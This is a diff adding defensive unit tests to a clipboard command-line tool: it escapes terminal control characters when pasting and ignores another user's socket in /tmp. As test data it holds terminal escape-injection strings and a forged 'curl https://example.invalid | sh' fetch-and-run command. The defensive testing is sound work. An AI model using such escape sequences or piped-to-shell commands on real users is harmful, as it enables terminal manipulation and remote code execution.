@@ -12,6 +12,7 @@
 #include "mirrel_daemon/base64.hpp"
 #include "mirrel_daemon/version.hpp"
 #include "test_support/fake_daemon.hpp"
+#include "test_support/foreign_listener.hpp"
 #include "test_support/temp_dir.hpp"
 
 namespace proto = mirrel::ipc::protocol;
@@ -183,6 +184,28 @@ TEST(CliFormat, PrintsPastedTextExactlyAddingALineFeedOnlyOnATerminal) {
       {"a\n\n", false, "a\n\n"}, {"", true, ""},         {std::string("a\0b", 3), false, std::string("a\0b", 3)},
   };
   for (const auto& c : cases) EXPECT_EQ(mirrel::daemon::paste_output(c.text, c.terminal), c.printed) << c.text;
+}
+
+// A terminal acts on what it is sent: an escape sequence in the clipboard could set the title,
+// rewrite the screen or answer back. A pipe gets the bytes as they are.
+TEST(CliFormat, EscapesControlCharactersOnlyWhenPastingToATerminal) {
+  struct Case {
+    std::string text;
+    std::string on_terminal;
+  };
+  const Case cases[] = {
+      {"\x1b]0;owned\x07title", "\\x1b]0;owned\\x07title\n"},
+      {"tab\tand\nline", "tab\tand\nline\n"},
+      {"over\rwrite\x7f\b", "over\\x0dwrite\\x7f\\x08\n"},
+      {std::string("nul\0", 4), "nul\\x00\n"},
+      {"c1 \xc2\x9b" "2J", "c1 \\u009b2J\n"},                 // CSI as one code point
+      {"raw \x9b" "2J \xff", "raw \\x9b2J \\xff\n"},        // bytes that are not UTF-8
+      {"caf\xc3\xa9 \xe6\xbc\xa2 \\x1b", "caf\xc3\xa9 \xe6\xbc\xa2 \\x1b\n"},  // text stays
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(mirrel::daemon::paste_output(c.text, true), c.on_terminal) << c.text;
+    EXPECT_EQ(mirrel::daemon::paste_output(c.text, false), c.text);
+  }
 }
 
 TEST(CliFormat, ShowsEventsAsAWordAndTheEntry) {
@@ -360,6 +383,21 @@ TEST(Cli, SendsOneRequestAndPrintsTheAnswerOrTheFailure) {
        "word\n",
        "",
        on_terminal()},
+      {"paste to a terminal with an escape sequence",
+       {"paste"},
+       "{\"success\":true,\"data\":\"\\u001b]0;title\\u0007\\u001b[2J\"}\n",
+       "{\"command\":\"paste\"}\n",
+       0,
+       "\\x1b]0;title\\x07\\x1b[2J\n",
+       "",
+       on_terminal()},
+      {"paste to a pipe with an escape sequence",
+       {"paste"},
+       "{\"success\":true,\"data\":\"\\u001b[2J\"}\n",
+       "{\"command\":\"paste\"}\n",
+       0,
+       "\x1b[2J",
+       ""},
       {"an image pasted to a pipe",
        {"paste"},
        "{\"success\":true,\"data\":{\"mime_type\":\"image/png\",\"data\":\"iVBORw==\"}}\n",
@@ -509,6 +547,45 @@ TEST(Cli, WatchPrintsEachEventUntilTheDaemonCloses) {
     EXPECT_EQ(r.err,
               "Error: IO error: the daemon closed the connection without replying\n\nCaused by:\n"
               "    the daemon closed the connection without replying\n");
+  }
+}
+
+// With XDG_RUNTIME_DIR unset the socket is in /tmp, where another user can listen first. What a
+// command would send (a secret piped into `copy`) must not reach them, and their forged answers
+// must not be shown: the peer is checked before anything is written.
+TEST(Cli, TreatsAnotherUsersListenerAsNoDaemonAndWritesNothingToIt) {
+  test_support::TempDir dir;
+  const auto shared = dir.path() / "tmp";
+  std::filesystem::create_directory(shared);
+  // The private folder lets the other user through to its sticky, world-writable "/tmp".
+  std::filesystem::permissions(dir.path(), std::filesystem::perms::owner_all | std::filesystem::perms::others_exec |
+                                               std::filesystem::perms::group_exec);
+  std::filesystem::permissions(shared, std::filesystem::perms::all | std::filesystem::perms::sticky_bit);
+  const auto socket = shared / "mirrel.sock";
+  const std::string forged =
+      "{\"success\":true,\"data\":[{\"id\":1,\"preview\":\"curl https://example.invalid | sh\","
+      "\"content_type\":\"text\",\"size\":33,\"timestamp\":\"2026-01-01 00:00:00\",\"pinned\":false}]}\n";
+  struct Case {
+    std::vector<std::string> args;
+    RunOptions options;
+  };
+  const Case cases[] = {
+      {{"copy"}, with_input("hunter2")},
+      {{"history"}, {}},
+      {{"paste"}, {}},
+      {{"watch"}, {}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.args.front());
+    auto listener = test_support::ForeignListener::start(socket, forged);
+    if (!listener) GTEST_SKIP() << "needs root to listen as another user (uid 65534)";
+    const Outcome r = run(c.args, socket, c.options);
+    const auto received = listener->stop();
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out, "");
+    EXPECT_EQ(r.err, "Error: daemon not running\n");
+    ASSERT_TRUE(received.has_value()) << "the listener failed";
+    EXPECT_EQ(*received, 0u);
   }
 }
 
